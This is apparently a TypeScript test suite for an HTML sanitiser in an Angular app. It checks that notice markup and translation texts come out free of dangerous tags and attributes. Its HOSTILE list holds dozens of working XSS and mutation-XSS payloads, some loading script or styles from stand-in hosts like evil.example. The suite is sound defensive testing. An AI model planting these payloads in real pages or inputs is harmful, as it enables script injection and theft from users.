import { TestBed } from '@angular/core/testing';
import enJson from '../../../../languages/en.json';
import frJson from '../../../../languages/fr.json';
import { NOTICE_PURIFIER, NoticeMarkup, NoticeSanitizer } from './notice-markup.service';
import { sanitizeNoticeMarkup } from './notice-purifier';

interface Table {
  [name: string]: Table | string;
}

/** Every text of a table with its dotted key. */
function texts(table: Table, prefix = ''): [string, string][] {
  return Object.entries(table).flatMap(([name, value]) =>
    typeof value === 'string' ? [[prefix + name, value] as [string, string]] : texts(value, `${prefix}${name}.`),
  );
}

/** The markup as the DOM serialises it, so `<br/>` and `<br>`, `&laquo;` and `«` compare equal. */
function normalised(html: string): string {
  const template = document.createElement('template');
  template.innerHTML = html;
  return template.innerHTML;
}

// Written out here, apart from the module's own list, so a widened list shows up as a failure.
const TAGS = new Set(['A', 'B', 'BR', 'DIV', 'EM', 'H2', 'H3', 'I', 'LI', 'P', 'SPAN', 'STRONG', 'U', 'UL']);
const HREF = /^(?:#!)?\/(?!\/)[^\s\\]*$|^https?:\/\/[^\s\\]+$|^mailto:[^\s\\]+$|^\{\{ *\w+ *\}\}$/i;

/**
 * What is still dangerous in sanitised markup. The output is parsed, serialised and parsed again
 * before the walk, so markup that changes shape when the browser re-reads it is caught too.
 */
function dangers(output: string): string[] {
  const template = document.createElement('template');
  template.innerHTML = normalised(output);
  const found: string[] = [];
  for (const element of Array.from(template.content.querySelectorAll('*'))) {
    if (!TAGS.has(element.tagName)) found.push(`<${element.tagName.toLowerCase()}>`);
    for (const { name, value } of Array.from(element.attributes)) {
      if (name === 'class') continue;
      if (name === 'href' && element.tagName === 'A' && HREF.test(value) && !/%(?:[01]\d|7f)/i.test(value)) continue;
      if (name === 'target' && element.tagName === 'A' && value === '_blank') continue;
      found.push(`${name}="${value}"`);
    }
  }
  if (template.content.querySelector('template, noscript')) found.push('inert container');
  return found;
}

const HOSTILE: [string, string][] = [
  ['script', '<script>window.xss=1</script>ok'],
  ['remote script', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>'],
  ['split script', '<scr<script>ipt>window.xss=1</script>'],
  ['nested brackets', '<<script>script>window.xss=1<</script>/script>'],
  ['image with onerror', '<img src=x onerror="window.xss=1">'],
  ['remote image (tracking)', '<img src="https://tracker.example/p.gif">'],
  ['data image', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
  ['srcset image', '<img srcset="https://tracker.example/a.png 1x">'],
  ['picture source', '<picture><source srcset="https://tracker.example/p.png"><img></picture>'],
  ['onclick', '<p onclick="window.xss=1">x</p>'],
  ['onmouseover unquoted', '<div onmouseover=window.xss=1>x</div>'],
  ['handler on an allowed link', '<a href="/cookies" onclick="window.xss=1">x</a>'],
  ['javascript: link', '<a href="javascript:window.xss=1">x</a>'],
  ['javascript: mixed case', '<a href="JaVaScRiPt:window.xss=1">x</a>'],
  ['javascript: leading space', '<a href="  javascript:window.xss=1">x</a>'],
  ['javascript: tab entity', '<a href="java&#x09;script:window.xss=1">x</a>'],
  ['javascript: newline entity', '<a href="jav&#x0A;ascript:window.xss=1">x</a>'],
  [
    'javascript: decimal entities',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.xss=1">x</a>',
  ],
  ['javascript: named colon', '<a href="javascript&colon;window.xss=1">x</a>'],
  ['javascript: control prefix', '<a href="\u0001javascript:window.xss=1">x</a>'],
  ['data: link', '<a href="data:text/html,<script>window.xss=1</script>">x</a>'],
  ['data: link upper case base64', '<a href="DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['data: link with spaces', '<a href=" d a t a:text/html,x">x</a>'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['vbscript: mixed case', '<a href="VbScRiPt:msgbox(1)">x</a>'],
  ['file: link', '<a href="file:///etc/passwd">x</a>'],
  ['intent: link', '<a href="intent://evil#Intent;end">x</a>'],
  ['protocol-relative link', '<a href="//evil.example/">x</a>'],
  ['route with a tab', '<a href="/\t/evil.example">x</a>'],
  ['route with an encoded tab', '<a href="/%09/evil.example">x</a>'],
  ['route with a backslash', '<a href="/\\evil.example">x</a>'],
  ['hash-bang with two slashes', '<a href="#!//evil.example">x</a>'],
  ['https with backslashes', '<a href="https:\\\\evil.example">x</a>'],
  ['placeholder after a bad scheme', '<a href="javascript:{{ href }}">x</a>'],
  ['link target _top', '<a href="https://help.kinloom.example" target="_top">x</a>'],
  ['svg with script', '<svg><script>window.xss=1</script></svg>'],
  ['svg onload', '<svg onload="window.xss=1"><circle r="1"></circle></svg>'],
  ['svg xlink link', '<svg><a xlink:href="javascript:window.xss=1"><text>x</text></a></svg>'],
  ['math with link', '<math><maction actiontype="statusline" xlink:href="javascript:window.xss=1">x</maction></math>'],
  ['iframe', '<iframe src="https://evil.example"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>window.xss=1</script>"></iframe>'],
  ['form', '<form action="https://evil.example"><input name="password"><button>Go</button></form>'],
  ['button formaction', '<button formaction="javascript:window.xss=1">x</button>'],
  ['input autofocus', '<input autofocus onfocus="window.xss=1">'],
  ['style attribute', '<p style="background:url(https://tracker.example/p)">x</p>'],
  ['style overlay on an icon', '<i class="fa" style="position:fixed;inset:0"></i>'],
  ['style element', "<style>@import 'https://evil.example/x.css';</style>"],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['base href', '<base href="https://evil.example/">'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['object', '<object data="https://evil.example/x.swf"></object>'],
  ['embed', '<embed src="https://evil.example/x.swf">'],
  ['video source onerror', '<video><source onerror="window.xss=1"></video>'],
  ['audio onerror', '<audio src=x onerror="window.xss=1">'],
  ['details ontoggle', '<details open ontoggle="window.xss=1">x</details>'],
  ['body onload', '<body onload="window.xss=1">x</body>'],
  ['unknown element with handler', '<xss id=x tabindex=1 onfocus="window.xss=1"></xss>'],
  ['template', '<template><img src=x onerror="window.xss=1"></template>'],
  ['data attributes and clobbering', '<div data-bind="x" id="cookie" name="body">x</div>'],
  ['mXSS noscript', '<noscript><p title="</noscript><img src=x onerror=window.xss=1>">'],
  ['mXSS svg style', '<svg></p><style><a id="</style><img src=1 onerror=window.xss=1>">'],
  [
    'mXSS math mglyph',
    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=window.xss=1&gt;">',
  ],
  ['mXSS form nesting', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.xss=1>'],
  ['mXSS comment', '<!--><img src=x onerror=window.xss=1>-->'],
];

describe('sanitizeNoticeMarkup', () => {
  it.each(HOSTILE)('leaves nothing dangerous of: %s', (_, payload) => {
    expect(dangers(sanitizeNoticeMarkup(payload))).toEqual([]);
  });

  it('keeps the text of what it removes, and only the text', () => {
    expect(sanitizeNoticeMarkup('<a href="data:text/html,x" onclick="x()">Open <b>now</b></a>')).toBe(
      '<a>Open <b>now</b></a>',
    );
    expect(sanitizeNoticeMarkup('<form><button>Go</button></form><script>x()</script><img src=x>')).toBe('Go');
    expect(sanitizeNoticeMarkup(null)).toBe('');
  });

  it.each([
    ['an in-app route', '<a href="/users/42/timeline" class="standard-green-c">Ann</a>'],
    ['a hash-bang route', '<a href="#!/u/feed">Feed</a>'],
    ['a route with an encoded space in its query', '<a href="/search?q=a%20b">Search</a>'],
    ['an https link opening elsewhere', '<a href="https://help.kinloom.example/fr" target="_blank">Aide</a>'],
    ['a plain http link', '<a href="http://help.kinloom.example/">Help</a>'],
    ['a mail link', '<a href="mailto:sales@kinloom.example">Sales</a>'],
    ['an icon', '<i class="fa fa-chevron-down"></i>'],
    ['bold and italics', '<b>b</b> <i>i</i> <u>u</u>'],
  ])('keeps %s', (_, html) => {
    expect(sanitizeNoticeMarkup(html)).toBe(html);
  });

  it.each([
    ['en', enJson as Table],
    ['fr', frJson as Table],
  ])('passes every text of the %s table through unchanged', (_, table) => {
    const all = texts(table);
    expect(all.length).toBeGreaterThan(1000);
    expect(all.filter(([, text]) => /<a /.test(text)).length).toBeGreaterThan(20);
    const changed = all.filter(([, text]) => normalised(sanitizeNoticeMarkup(text)) !== normalised(text));
    expect(changed.map(([key]) => key)).toEqual([]);
  });
});

describe('NoticeMarkup', () => {
  /** The service with a purifier fetch the test lets arrive or fail. */
  function setUp() {
    let settle: { arrive(): void; fail(reason: Error): void } = { arrive: () => undefined, fail: () => undefined };
    const fetch = vi.fn(
      () =>
        new Promise<NoticeSanitizer>((resolve, reject) => {
          settle = { arrive: () => resolve(sanitizeNoticeMarkup), fail: reject };
        }),
    );
    TestBed.configureTestingModule({ providers: [{ provide: NOTICE_PURIFIER, useValue: fetch }] });
    return { markup: TestBed.inject(NoticeMarkup), fetch, settle: () => settle };
  }

  it.each(HOSTILE)('before the purifier, shows only the plain text of: %s', (_, payload) => {
    const { markup } = setUp();
    const template = document.createElement('template');
    template.innerHTML = markup.html(payload);
    expect(template.content.querySelectorAll('*')).toHaveLength(0);
    expect(markup.waits(payload)).toBe(true);
  });

  it('hands a text without tags over as it is, without fetching the purifier', () => {
    const { markup, fetch } = setUp();
    for (const text of ['Plain', 'Tom &amp; Jerry &laquo;x&raquo;', '1 > 0', '']) {
      expect([markup.html(text), markup.waits(text)]).toEqual([text, false]);
    }
    expect(fetch).not.toHaveBeenCalled();
  });

  it('fetches the purifier once for the texts with tags, then cleans them', async () => {
    const { markup, fetch, settle } = setUp();
    expect(markup.html('<p onclick="x()">Hi <b>Ann</b> &amp; co</p>')).toBe('Hi Ann &amp; co');
    expect(markup.html('<a href="/cookies">Cookies</a>')).toBe('Cookies');
    expect(markup.html('<style>p{}</style><script>x()</script>ok <i>&lt;3</i>')).toBe('ok &lt;3');
    settle().arrive();
    await markup.load();
    expect(fetch).toHaveBeenCalledTimes(1);
    expect([markup.ready, markup.waits('<b>x</b>')]).toEqual([true, false]);
    expect(markup.html('<p onclick="x()">Hi <b>Ann</b> &amp; co</p>')).toBe('<p>Hi <b>Ann</b> &amp; co</p>');
  });

  it('fetches again after a failed fetch, showing plain text meanwhile', async () => {
    const { markup, fetch, settle } = setUp();
    const first = markup.load();
    settle().fail(new Error('chunk lost'));
    await expect(first).rejects.toThrow('chunk lost');
    expect(markup.html('<b>Ann</b>')).toBe('Ann');
    settle().arrive();
    await markup.load();
    expect(fetch).toHaveBeenCalledTimes(2);
    expect(markup.html('<b>Ann</b>')).toBe('<b>Ann</b>');
  });
});
